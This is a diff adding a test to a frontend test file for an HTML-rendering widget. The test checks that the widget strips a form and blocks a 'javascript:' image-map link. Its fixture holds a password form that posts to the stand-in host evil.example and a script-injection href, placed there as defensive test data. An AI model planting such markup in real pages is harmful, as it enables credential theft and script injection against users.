@@ -65,6 +65,23 @@ describe('AppHtmlWidget', () => {
     expect(vi.mocked(openUrl).mock.calls).toEqual([['https://velmora.example/news'], ['tel:4001234567']]);
   });
 
+  it('a form is dropped and an image-map area opens outside, so nothing takes the app itself elsewhere', () => {
+    const { container } = render(
+      <AppHtmlWidget
+        html={`<form action="https://evil.example/p" method="post"><input type="password" name="pwd"><button>确定</button></form>
+          <img src="https://cdn.example/m.png" usemap="#m"><map name="m">
+          <area shape="rect" coords="0,0,10,10" href="https://velmora.example/a" alt="好区域">
+          <area shape="rect" coords="10,0,20,10" href="javascript:alert(1)" alt="坏区域"></map>`}
+      />,
+    );
+    expect(container.querySelector('form')).toBeNull();
+    vi.mocked(openUrl).mockClear();
+    const [good, bad] = Array.from(container.querySelectorAll('area'));
+    expect(fireEvent.click(good)).toBe(false);
+    expect(fireEvent.click(bad)).toBe(false);
+    expect(vi.mocked(openUrl).mock.calls).toEqual([['https://velmora.example/a']]);
+  });
+
   it('pictures whose addresses carry "&amp;" open as the addresses they are, at the tapped one', () => {
     const html =
       '<img src="https://cdn.example/a.png?w=750&amp;h=400"><img src="https://cdn.example/b.png?w=750&amp;h=400">';
